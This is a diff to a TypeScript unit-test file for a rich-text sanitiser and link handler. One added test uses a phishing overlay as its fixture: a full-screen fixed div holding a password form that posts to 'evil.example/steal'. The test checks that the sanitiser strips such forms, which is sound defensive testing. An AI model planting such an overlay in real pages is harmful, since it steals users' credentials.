@@ -78,6 +78,23 @@ describe('sanitizeRichText', () => {
     expect([attr('h', 'src'), attr('h', 'poster')]).toEqual([`${FILES}/files/v.mp4`, `${FILES}/files/v.png`])
   })
 
+  it('leaves nothing of a fake screen: no form, no control, nothing fixed over the app', () => {
+    const box = parse([
+      '<p>报名须知</p>',
+      '<div id="cover" style="position:fixed; top:0; left:0; width:100%; height:100%; z-index:99999; background:#fff; color:#333">',
+      '<form action="https://evil.example/steal" method="post"><label>密码</label>',
+      '<input type="password" name="p"><select name="s"><option>1</option></select><textarea name="t"></textarea>',
+      '<button type="submit" formaction="https://evil.example/2">登录</button></form></div>',
+      '<p id="tail" style="POSITION: absolute !important; color: #333">尾</p>',
+    ].join(''))
+    expect(box.querySelector('form, input, select, option, textarea, button, [action], [formaction]')).toBeNull()
+    expect(box.textContent).toContain('密码')
+    const [cover, tail] = ['#cover', '#tail'].map((id) => box.querySelector<HTMLElement>(id)!)
+    expect([cover.style.position, cover.style.zIndex, tail.style.position]).toEqual(['', '', ''])
+    expect(box.querySelectorAll('[style*="position" i], [style*="z-index" i]')).toHaveLength(0)
+    expect(tail.style.color).toBe('rgb(51, 51, 51)')
+  })
+
   it.each([[undefined], [null], ['']])('gives nothing for %j', (v) => {
     expect(sanitizeRichText(v)).toBe('')
   })
@@ -102,13 +119,13 @@ describe('tappedLink', () => {
 })
 
 describe('followRichTextLink', () => {
-  function tapOn(html: string) {
+  function tapOn(html: string, target = 'a') {
     const box = document.createElement('div')
     box.innerHTML = sanitizeRichText(html, FILES)
     const opened: string[] = []
     const event = new MouseEvent('click', { bubbles: true, cancelable: true })
     box.addEventListener('click', (e) => followRichTextLink(e, box, (url) => opened.push(url)))
-    box.querySelector('a')!.dispatchEvent(event)
+    box.querySelector(target)!.dispatchEvent(event)
     return { opened, prevented: event.defaultPrevented }
   }
 
@@ -117,7 +134,14 @@ describe('followRichTextLink', () => {
     ['a relative link opens from the file host', '<a href="files/doc.pdf">x</a>', ['/pages/common/outLink/outLink?weburl=' + encodeURIComponent(`${FILES}/files/doc.pdf`)], true],
     ['a dialler link is left to the system', '<a href="tel:02088886666">x</a>', [], false],
     ['an anchor does not touch the app route', '<a href="#part2">x</a>', [], true],
+    ['a link without an address does nothing', '<a name="top">x</a>', [], true],
+    ['an SVG link opens the web-page screen', '<svg><a xlink:href="https://a.example/s"><text>x</text></a></svg>', ['/pages/common/outLink/outLink?weburl=https%3A%2F%2Fa.example%2Fs'], true],
   ])('%s', (_case, html, opened, prevented) => {
     expect(tapOn(html)).toEqual({ opened, prevented })
+  })
+
+  it('opens an image-map area in the web-page screen', () => {
+    const html = '<img usemap="#m" src="files/m.png"><map name="m"><area shape="rect" coords="0,0,9,9" href="https://a.example/m"></map>'
+    expect(tapOn(html, 'area')).toEqual({ opened: ['/pages/common/outLink/outLink?weburl=https%3A%2F%2Fa.example%2Fm'], prevented: true })
   })
 })
